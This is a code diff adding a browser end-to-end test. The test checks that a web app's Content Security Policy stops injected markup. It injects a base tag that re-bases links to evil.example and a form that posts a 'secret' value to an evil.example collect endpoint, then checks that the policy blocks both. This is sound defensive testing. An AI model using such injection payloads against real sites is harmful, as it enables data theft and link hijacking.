@@ -31,3 +31,44 @@ for (const ios of [false, true]) {
     await expect(page.locator('meta[http-equiv="refresh"]')).toHaveCount(0);
   });
 }
+
+test('the page policy keeps markup that got in anyway from posting, re-basing links or styling', async ({
+  page,
+  consoleErrors,
+}) => {
+  await page.goto('/');
+  await expect(page.getByTestId('route.login')).toBeVisible();
+  const outcome = await page.evaluate(async () => {
+    const blocked = new Set<string>();
+    const formBlocked = new Promise<void>((resolve) =>
+      document.addEventListener('securitypolicyviolation', (e) => {
+        blocked.add(e.effectiveDirective);
+        if (e.effectiveDirective === 'form-action') resolve();
+      }),
+    );
+    const before = document.baseURI;
+    const host = document.createElement('div');
+    host.innerHTML =
+      '<base href="https://evil.example/">' +
+      '<div data-styled style="position:fixed;inset:0;background:red"></div>' +
+      // The form posts into a frame of its own, so that the page stays as it is whatever happens.
+      '<iframe name="zor-sink"></iframe>' +
+      '<form action="https://evil.example/collect" method="post" target="zor-sink"><input name="typed" value="secret"></form>';
+    document.body.append(host);
+    const position = getComputedStyle(host.querySelector('[data-styled]')!).position;
+    const baseURI = document.baseURI;
+    host.querySelector('form')!.requestSubmit();
+    await formBlocked;
+    host.remove();
+    return { sameBase: baseURI === before, position, blocked: [...blocked].sort() };
+  });
+  expect(outcome).toEqual({
+    sameBase: true,
+    position: 'static',
+    blocked: ['base-uri', 'form-action', 'style-src-attr'],
+  });
+  await expect(page.getByTestId('route.login')).toBeVisible();
+  // The browser reports each refusal on the console.
+  for (let i = consoleErrors.length - 1; i >= 0; i--)
+    if (consoleErrors[i]!.includes('Content Security Policy')) consoleErrors.splice(i, 1);
+});
